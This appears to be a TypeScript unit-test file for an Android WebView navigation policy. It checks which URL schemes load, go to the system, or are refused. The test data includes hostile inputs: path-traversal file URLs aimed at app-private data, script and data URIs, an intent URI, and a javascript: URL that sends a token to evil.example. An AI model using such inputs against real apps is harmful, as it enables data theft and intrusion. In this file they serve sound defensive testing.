import { decideNavigation, refusedLine } from './navigation_policy';

const web = { kind: 'load', asset: false };
const asset = { kind: 'load', asset: true };
const system = { kind: 'system' };
const refused = (scheme: string) => ({ kind: 'refuse', scheme });

test.each([
  ['http://oa.test:8080/h5/#/x?token=abc', web],
  ['HTTPS://Other.example/page', web],
  ['about:blank', web],
  ['file:///android_asset/htmls/bridge_lab.html', asset],
  ['file:///android_asset/htmls/sub/page.html?x=1#top', asset],
  ['tel:10086', system],
  ['sms:10086?body=hi', system],
  ['MAILTO:a@b.example', system],
  ['intent://scan/#Intent;scheme=zxing;package=com.evil;end', refused('intent')],
  ['javascript:alert(1)', refused('javascript')],
  ['data:text/html,<script>1</script>', refused('data')],
  ['blob:http://oa.test/1234', refused('blob')],
  ['content://com.android.contacts/contacts', refused('content')],
  ['about:srcdoc', refused('about')],
  ['file:///data/data/com.lumora.oa/shared_prefs/x.xml', refused('file')],
  ['file:///sdcard/Download/page.html', refused('file')],
  ['file:///android_asset/htmls/../../data/x.html', refused('file')],
  ['file:///android_asset/htmls/%2e%2e/%2e%2e/data/x.html', refused('file')],
  ['file:///android_asset/htmls/..%2f..%2fdata/x.html', refused('file')],
  ['file://evil.example/android_asset/htmls/x.html', refused('file')],
  ['file:///android_asset/htmls/', refused('file')],
  ['file:///android_asset/other.html', refused('file')],
  ['http://', refused('http')],
  ['no scheme at all', refused('')],
])('%s', (url, expected) => {
  expect(decideNavigation(url)).toEqual(expected);
});

test('the refusal line names the scheme only', () => {
  const url = 'javascript:fetch("https://evil.example/?t=tok-secret-1")';
  const line = refusedLine(url, 'javascript');
  expect(line).toBe(`[webview] refused a javascript: address (${url.length} characters)`);
  expect(line).not.toContain('tok-secret-1');
});
